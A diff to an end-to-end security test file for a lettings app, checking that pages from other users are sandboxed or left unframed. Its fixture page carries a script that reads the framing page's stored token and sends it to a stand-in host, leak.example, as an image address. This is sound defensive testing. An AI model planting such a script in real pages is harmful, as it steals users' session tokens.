@@ -14,12 +14,15 @@ const LEAK = 'http://leak.example/report';
 type Probe = { page: string; stolen: string; own: string };
 
 // The provider's page: it reads the token of the page that frames it, and its own storage, and
-// sends both out as a picture's address, which works from any origin.
-const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><p id="site">Our lettings</p><script>
+// sends both out as a picture's address, which works from any origin. Its text says whether its
+// script ran: the script writes "ran" and a frame that refuses scripts parses the noscript text
+// instead, so either text is there only once the parser is past the script.
+const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><body><script>
   var read = function (from) { try { return String(from().getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) { return 'refused: ' + e.name; } };
   var found = { page: location.href, stolen: read(function () { return parent.localStorage; }), own: read(function () { return localStorage; }) };
   new Image().src = '${LEAK}?found=' + encodeURIComponent(JSON.stringify(found));
-</script>`;
+  document.write('<p id="site">ran</p>');
+</script><noscript><p id="site">Our lettings</p></noscript>`;
 
 /** Serves the hostile page at the addresses, as a stored object or an outside site would be served. */
 const serveHostilePage = (app: Page, ...addresses: string[]) =>
@@ -43,11 +46,6 @@ async function leaks(app: Page): Promise<Probe[]> {
   return found;
 }
 
-// A framed page's script runs before its load ends; a moment more lets what it sent arrive.
-const settled = async (app: Page, progress: string) => {
-  await expect(app.getByTestId(progress)).toHaveCount(0);
-  await app.waitForTimeout(700);
-};
 const REFUSED = { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) };
 
 /** A call of the service's API as another user would send it, with that user's session. */
@@ -89,8 +87,9 @@ const openWebsite = async (app: Page, service: { url: string; control: ServiceCo
   await app.getByTestId('providerProfile.tab.Contact').click();
   await app.getByTestId('contact.website').click();
   await expect(app.getByTestId('webview.page')).toBeVisible();
-  await settled(app, 'webview.progress');
+  await expect(app.getByTestId('webview.progress')).toHaveCount(0);
 };
+const siteText = (app: Page, frame: string) => app.frameLocator(frame).locator('#site');
 
 test.describe('pages and files that other users stored', () => {
   test('a provider can store no page: the upload form admits no HTML key and no HTML content', async ({ service }) => {
@@ -128,14 +127,15 @@ test.describe('pages and files that other users stored', () => {
 
     await openWebsite(app, service, OUTSIDE_PAGE);
     // Its script ran, and was refused both the app's storage and any storage of its own.
+    await expect(siteText(app, '[data-testid="webview.page.frame"]')).toHaveText('ran');
     await expect.poll(() => found.length).toBe(1);
     expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
     await expect(app.getByTestId('webview.page.frame')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
 
     await openWebsite(app, service, stored);
-    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
-    await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
     await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', stored);
+    await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
   });
 
   test("a listing's documents: a linked page runs isolated, a stored one is not framed, and the storage serves it as a download", async ({
@@ -162,12 +162,12 @@ test.describe('pages and files that other users stored', () => {
     await app.getByTestId('propertyDetails.tour.document').click();
     await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
     // The linked page runs, isolated; the stored one is never framed, so it sends nothing.
+    await expect(siteText(app, `iframe[src="${OUTSIDE_PAGE}"]`)).toHaveText('ran');
     await expect.poll(() => found.length).toBe(1);
-    await app.waitForTimeout(700);
-    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
     await expect(app.locator(`iframe[src="${OUTSIDE_PAGE}"]`)).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
-    await expect(app.locator(`iframe[src="${stored}"]`)).toHaveCount(0);
     await expect(app.locator(`[data-testid$=".document.outside"][href="${stored}"]`)).toHaveCount(1);
+    await expect(app.locator(`iframe[src="${stored}"]`)).toHaveCount(0);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
     await app.locator(`[data-testid$=".document.outside"][href="${stored}"]`).scrollIntoViewIfNeeded();
     await app.screenshot({ path: 'e2e-results/untrusted-document.png' });
     expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
@@ -201,7 +201,7 @@ test.describe("addresses of the app's own origin that providers give", () => {
       await expect(frame).toHaveAttribute('src', website);
       await expect(frame).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
       // The page is shown (its text is there), but its script never ran.
-      await expect(app.frameLocator('[data-testid="webview.page.frame"]').locator('#site')).toHaveText('Our lettings');
+      await expect(siteText(app, '[data-testid="webview.page.frame"]')).toHaveText('Our lettings');
     }
     for (const website of storage) {
       await openWebsite(app, service, website);
@@ -209,6 +209,7 @@ test.describe("addresses of the app's own origin that providers give", () => {
       await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', website);
     }
     await app.screenshot({ path: 'e2e-results/untrusted-own-origin-website.png' });
+    // Every framed page showed its scriptless text, so none of them sent anything.
     expect(found).toEqual([]);
     expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
   });
@@ -239,14 +240,13 @@ test.describe("addresses of the app's own origin that providers give", () => {
     await expect(app.getByTestId('propertyMedia.tab.3d_modal')).toHaveAttribute('aria-selected', 'true');
     const tourFrame = app.locator(`iframe[src="${tour}"]`);
     await expect(tourFrame).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
-    await expect(app.frameLocator(`iframe[src="${tour}"]`).locator('#site')).toHaveText('Our lettings');
+    await expect(siteText(app, `iframe[src="${tour}"]`)).toHaveText('Our lettings');
 
     await app.getByTestId('propertyMedia.tab.document').click();
     await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
     const viewer = 'iframe[src*="/viewer/docx"][src$="lease.docx"]';
     await expect(app.locator(viewer)).toHaveAttribute('sandbox', /^(?!.*allow-scripts)/);
-    await expect(app.frameLocator(viewer).locator('#site')).toHaveText('Our lettings');
-    await app.waitForTimeout(700);
+    await expect(siteText(app, viewer)).toHaveText('Our lettings');
     expect(found).toEqual([]);
   });
 });
